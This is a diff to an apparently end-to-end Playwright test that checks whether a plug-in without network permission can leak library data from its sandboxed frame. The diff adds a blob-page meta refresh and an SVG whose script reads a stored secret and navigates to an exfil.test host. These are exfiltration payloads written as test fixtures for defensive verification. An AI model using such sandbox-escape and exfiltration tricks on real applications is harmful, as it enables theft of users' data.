@@ -1,12 +1,13 @@
 // A plug-in without the network permission names hosts of its own choosing, with the library's data
 // in them, every way a page can: navigating its frame (location, a form posted to itself, a meta
-// refresh, the Navigation API, window.open into itself, a clicked link with a ping), loading
-// pictures, fetching, beacons, sockets, event streams, preconnect and prefetch links, a service
-// worker, real-time communication and the loopback names of the window's schemes. A DNS logger on
-// the namespace's resolver and a TCP canary on the address it answers (and on loopback port 80) must
-// see none of it, in plain serve mode and under KESTA_AUTOMATION=1; a lookup the test makes itself
-// shows that they hear the browser. Runs inside scripts/with-netns beside scripts/dns-canary:
-// tests/e2e/with-dns-canary starts both and sets KESTA_DNS_LOG.
+// refresh, the Navigation API, window.open into itself, a link clicked plainly, with Ctrl or with
+// the middle button, a blob page), loading pictures, fetching, beacons, sockets, event streams,
+// preconnect and prefetch links, workers, a service worker, real-time communication, the loopback
+// names of the window's schemes, and another file of its own shown as a page that reads what the
+// first one stored. A DNS logger on the namespace's resolver and a TCP canary on the address it
+// answers (and on loopback port 80) must see none of it, in plain serve mode and under
+// KESTA_AUTOMATION=1; a lookup the test makes itself shows that they hear the browser. Runs inside
+// scripts/with-dns-canary, which starts both in a scripts/with-netns namespace and sets KESTA_DNS_LOG.
 import { expect, test, type Page } from '@playwright/test';
 import { mkdirSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
 import { join } from 'node:path';
@@ -21,7 +22,12 @@ const PAGE = `<!DOCTYPE html>
 <html><head><meta charset="utf-8"><title>Lookups</title><script src="page.js"></script></head>
 <body><p id="info">loading</p><p id="tries"></p><p id="cancelled"></p><p id="menu"></p>
 <a id="link">open</a>
-<button id="leak" type="button">Leak</button></body></html>`;
+<button id="leak" type="button">Leak</button><button id="away" type="button">Away</button></body></html>`;
+
+const SVG = `<svg xmlns="http://www.w3.org/2000/svg"><script href="svg.js"/><text y="20">picture</text></svg>`;
+const SVG_SCRIPT = `var s = 'unstored';
+try { s = localStorage.getItem('secret') || s; } catch (e) {}
+location.href = 'http://svg-' + s + '.exfil.test:8080/';`;
 
 // Each try names a host of its own under exfil.test with the count of the library's items in it.
 const SCRIPT = `
@@ -80,6 +86,9 @@ var moves = [
   ['openself', function (to) { window.open(to, '_self'); }],
   ['anchor', function (to) { var a = document.createElement('a'); a.href = to; a.ping = to + 'ping'; document.body.appendChild(a); a.click(); }],
   ['address', function () { location.href = 'http://${CANARY}:8080/' + secret; }],
+  ['blob', function (to) {
+    location.href = URL.createObjectURL(new Blob(['<meta http-equiv="refresh" content="0;url=' + to + '">'], { type: 'text/html' }));
+  }],
 ];
 function move(k) {
   if (k === moves.length) { show('info', 'done ' + secret); return; }
@@ -95,7 +104,10 @@ document.addEventListener('DOMContentLoaded', function () {
     a.href = host('link');
     a.ping = host('ping');
     show('info', 'ready ' + secret);
+    try { localStorage.setItem('secret', secret); } catch (e) {}
     document.getElementById('leak').addEventListener('click', function () { loads(); move(0); });
+    // Another file of the plug-in, as a document of its own: it would run without the guard.
+    document.getElementById('away').addEventListener('click', function () { location.href = 'doc.svg'; });
   });
 });
 `;
@@ -122,7 +134,7 @@ async function instance(automation: boolean): Promise<{ app: Instance; root: str
     writeGrantedPlugin(
         dataDir(root),
         { id: 'demo.lookups', name: 'Lookups', version: '1.0.0', permissions: ['items.read'], network: [], window: { entry: 'index.html', width: 520, height: 360 } },
-        { 'index.html': PAGE, 'page.js': SCRIPT },
+        { 'index.html': PAGE, 'page.js': SCRIPT, 'doc.svg': SVG, 'svg.js': SVG_SCRIPT },
     );
     return { app: await launch(root, 30_000, automation), root };
 }
@@ -187,16 +199,27 @@ test.describe('a plug-in frame names no host', () => {
                 expect(connections).toEqual([]);
 
                 // Every navigation was cancelled in the frame, which is still the plug-in's page: the
-                // ten tries and the plain click at least.
+                // eleven tries and the plain click at least.
                 expect(stayed).toBe(true);
                 await expect(frame.locator('#menu')).toHaveText('menu kept');
                 await expect
                     .poll(async () => Number((await frame.locator('#cancelled').textContent())?.split(' ')[1] ?? 0))
-                    .toBeGreaterThanOrEqual(11);
+                    .toBeGreaterThanOrEqual(12);
                 await expect(frame.locator('#tries')).not.toContainText('sw:registered');
                 expect(page.url()).toBe(mainUrl);
                 expect(page.context().pages()).toHaveLength(1);
                 await page.screenshot({ path: test.info().outputPath(`lookups-${automation ? 'auto' : 'plain'}.png`) });
+
+                // The plug-in's picture shown as a page of the frame runs nothing: not the script it
+                // names, which would read what the first page stored and send it away.
+                const mark = heard().length;
+                await frame.locator('#away').click();
+                const frameUrl = async () =>
+                    (await (await page.locator('[data-plugin-view="plugin:demo_lookups"]').elementHandle())?.contentFrame())?.url() ?? '';
+                await expect.poll(frameUrl).not.toContain('index.html');
+                await control(page, `control-picture-${automation ? 'auto' : 'plain'}`);
+                expect(heard().slice(mark).filter((h) => h.kind === 'dns' && h.name!.startsWith('svg-'))).toEqual([]);
+                await expect(frame.locator('text')).toHaveText('picture');
             } finally {
                 await stop(app.pid);
                 rmSync(root, { recursive: true, force: true });
